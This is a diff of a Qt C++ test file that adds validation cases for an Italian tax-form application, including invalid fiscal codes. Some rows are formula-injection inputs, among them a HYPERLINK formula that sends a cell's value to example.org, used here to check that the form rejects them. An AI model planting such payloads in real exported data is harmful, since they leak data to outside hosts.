@@ -95,7 +95,7 @@ struct Window {
         return page->canvas()->widgetFor(support::element(model(), name));
     }
     // Enters the field, types over what it holds as the user would, and leaves it for a field
-    // that neither checks nor is read by a check.
+    // that no check reads and whose own checks find nothing in it while it is empty.
     void fill(const QString &name, const QString &text) const
     {
         QWidget *w = field(name);
@@ -201,6 +201,12 @@ void TestFieldChecks::leavingMarksAndFixingClears_data()
     QTest::newRow("taxpayer's code, wrong check letter")
         << front << QStringList() << "Text1" << "RSSMRA80A01H501X" << "carattere di controllo errato (atteso U)"
         << "RSSMRA80A01H501U";
+    QTest::newRow("taxpayer's code, born in a place no code names")
+        << front << QStringList() << "Text1" << "RSSMRA80A01N501A"
+        << "codice del comune di nascita inesistente (N501: la lettera N non è in uso)" << "RSSMRA80A01H501U";
+    QTest::newRow("co-owner's code, 29 February of a common year")
+        << front << QStringList() << "Text3" << "RSSMRA81B29H501R"
+        << "giorno di nascita inesistente (29 febbraio 1981, anno non bisestile)" << "RSSMRA81B28H501P";
     QTest::newRow("declarant's code, not a code")
         << front << QStringList() << "Text2" << "12345ABC!?XYZ098" << "lettere del cognome non valide"
         << "RSSMRA80A01H501U";
@@ -237,6 +243,14 @@ void TestFieldChecks::leavingMarksAndFixingClears_data()
         << back << QStringList{"Text19=VIA ROMA 1"} << "Text23" << "0" << "quota di possesso pari a zero" << "50";
     QTest::newRow("address with no value")
         << back << QStringList{"Text38=VIA ROMA 1"} << "Text21" << "" << "indirizzo senza valore" << "1000";
+    const QString formula = QStringLiteral("inizia con un carattere che i fogli di calcolo leggono come formula");
+    QTest::newRow("surname a spreadsheet runs") << front << QStringList() << "Text27" << "+ROSSI" << formula << "ROSSI";
+    QTest::newRow("code a spreadsheet runs")
+        << front << QStringList() << "Text1" << "=A1" << formula << "RSSMRA80A01H501U";
+    QTest::newRow("address a spreadsheet runs")
+        << back << QStringList() << "Text19" << R"(=HYPERLINK("http://example.org/?"&A1;"VIA ROMA 1"))" << formula
+        << "VIA ROMA 1";
+    QTest::newRow("parcel beginning with a minus") << back << QStringList() << "Text7" << "-12" << formula << "12";
     QTest::newRow("declaration date") << back << QStringList() << "Text65" << "31/02/2003" << "data inesistente"
                                       << "28/02/2003";
     QTest::newRow("declaration date in the future")
